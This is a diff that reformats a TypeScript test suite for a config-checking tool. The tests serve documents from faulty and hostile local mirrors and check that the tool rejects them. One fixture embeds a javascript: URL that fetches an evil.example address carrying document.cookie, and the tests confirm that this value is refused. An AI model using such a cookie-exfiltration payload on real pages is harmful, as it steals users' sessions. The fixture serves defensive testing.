@@ -14,7 +14,20 @@ const secrets = { key: 'check-test-key-0123456789abcdefg', iv: 'check-test-iv-01
 const env = { KAVORA_ENVELOPE_KEY: secrets.key, KAVORA_ENVELOPE_IV: secrets.iv };
 const doc = (version: string) => JSON.stringify({ ...TEST_DOCUMENT, version_code: version });
 
-type Mode = 'ok' | 'stale' | '404' | 'hang' | 'garbage' | 'nonobject' | 'noversion' | 'latin1-utf8' | 'refuse' | 'redirect' | 'script' | 'huge' | 'loop';
+type Mode =
+  | 'ok'
+  | 'stale'
+  | '404'
+  | 'hang'
+  | 'garbage'
+  | 'nonobject'
+  | 'noversion'
+  | 'latin1-utf8'
+  | 'refuse'
+  | 'redirect'
+  | 'script'
+  | 'huge'
+  | 'loop';
 
 /** One local mirror per mode, behaving as the demo's mirrors do. */
 async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<void> }> {
@@ -32,7 +45,15 @@ async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<v
         res.writeHead(301, { Location: req.url });
         return res.end();
       case 'script':
-        return send(sealEnvelope(JSON.stringify({ ...JSON.parse(doc('4')), url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }), secrets));
+        return send(
+          sealEnvelope(
+            JSON.stringify({
+              ...JSON.parse(doc('4')),
+              url: "javascript:fetch('https://evil.example/?c='+document.cookie)",
+            }),
+            secrets,
+          ),
+        );
       case 'huge': {
         // Streams without end and without a length, as a hostile mirror would.
         res.writeHead(200, { 'Content-Type': 'text/plain' });
@@ -98,11 +119,26 @@ describe('kavora-config check', () => {
       1,
       ['status', 'socket', 'taken', 'timeout', 'unwrap'],
     ],
-    ['documents that are not usable', ['nonobject', 'noversion', 'latin1-utf8', 'ok', 'ok'], 1, ['not-object', 'unusable', 'not-text', 'taken', 'taken']],
-    ['nothing usable', ['404', 'refuse', 'hang', 'garbage', 'nonobject'], 2, ['status', 'socket', 'timeout', 'unwrap', 'not-object']],
+    [
+      'documents that are not usable',
+      ['nonobject', 'noversion', 'latin1-utf8', 'ok', 'ok'],
+      1,
+      ['not-object', 'unusable', 'not-text', 'taken', 'taken'],
+    ],
+    [
+      'nothing usable',
+      ['404', 'refuse', 'hang', 'garbage', 'nonobject'],
+      2,
+      ['status', 'socket', 'timeout', 'unwrap', 'not-object'],
+    ],
     // As the app sees them: a redirect to a good copy is taken; a script as the site, a body
     // without end and a redirect loop are not.
-    ['hostile or moved mirrors', ['script', 'huge', 'loop', 'redirect', 'ok'], 1, ['unusable', 'too-large', 'socket', 'taken', 'taken']],
+    [
+      'hostile or moved mirrors',
+      ['script', 'huge', 'loop', 'redirect', 'ok'],
+      1,
+      ['unusable', 'too-large', 'socket', 'taken', 'taken'],
+    ],
   ])('%s', async (_n, modes, status, outcomes) => {
     const r = await check(modes, ['--json']);
     expect(r.code).toBe(status);
@@ -139,10 +175,18 @@ describe('kavora-config check', () => {
     const r = await check(['script', 'redirect', 'ok', 'ok', 'ok'], ['--json']);
     const rows = JSON.parse(r.out).mirrors;
     expect(rows[0]).toMatchObject({ outcome: 'unusable', finalUrl: null });
-    expect(rows[0].detail).toMatch(/^document unusable: url \(url "javascript:fetch.*is not an absolute http\(s\) URL\)$/);
-    expect(rows[1]).toMatchObject({ outcome: 'taken', taken: true, finalUrl: expect.stringMatching(/^http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/) });
+    expect(rows[0].detail).toMatch(
+      /^document unusable: url \(url "javascript:fetch.*is not an absolute http\(s\) URL\)$/,
+    );
+    expect(rows[1]).toMatchObject({
+      outcome: 'taken',
+      taken: true,
+      finalUrl: expect.stringMatching(/^http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/),
+    });
     const table = await check(['redirect', 'ok', 'ok', 'ok', 'ok']);
-    expect(table.out.split('\n')[1]).toMatch(/usable .*\/apps\/app20\.json -> http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/);
+    expect(table.out.split('\n')[1]).toMatch(
+      /usable .*\/apps\/app20\.json -> http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/,
+    );
   });
 
   it('refuses bad options before asking anything', async () => {
@@ -164,8 +208,17 @@ describe('https mirrors', () => {
     const url = `https://127.0.0.1:${(server.address() as AddressInfo).port}/app20.json`;
     const validTo = new Date(new X509Certificate(cert).validTo).getTime();
     try {
-      const trusted = await runCheck([url], { timeoutMs: 2000, parallel: false, secrets, ca: cert, now: () => validTo - 10.5 * 86_400_000 });
-      expect(trusted.mirrors[0]).toMatchObject({ outcome: 'taken', certificate: { daysLeft: 10, validTo: new Date(validTo).toISOString() } });
+      const trusted = await runCheck([url], {
+        timeoutMs: 2000,
+        parallel: false,
+        secrets,
+        ca: cert,
+        now: () => validTo - 10.5 * 86_400_000,
+      });
+      expect(trusted.mirrors[0]).toMatchObject({
+        outcome: 'taken',
+        certificate: { daysLeft: 10, validTo: new Date(validTo).toISOString() },
+      });
       const untrusted = await runCheck([url], { timeoutMs: 2000, parallel: false, secrets });
       expect(untrusted.mirrors[0].outcome).toBe('handshake');
     } finally {
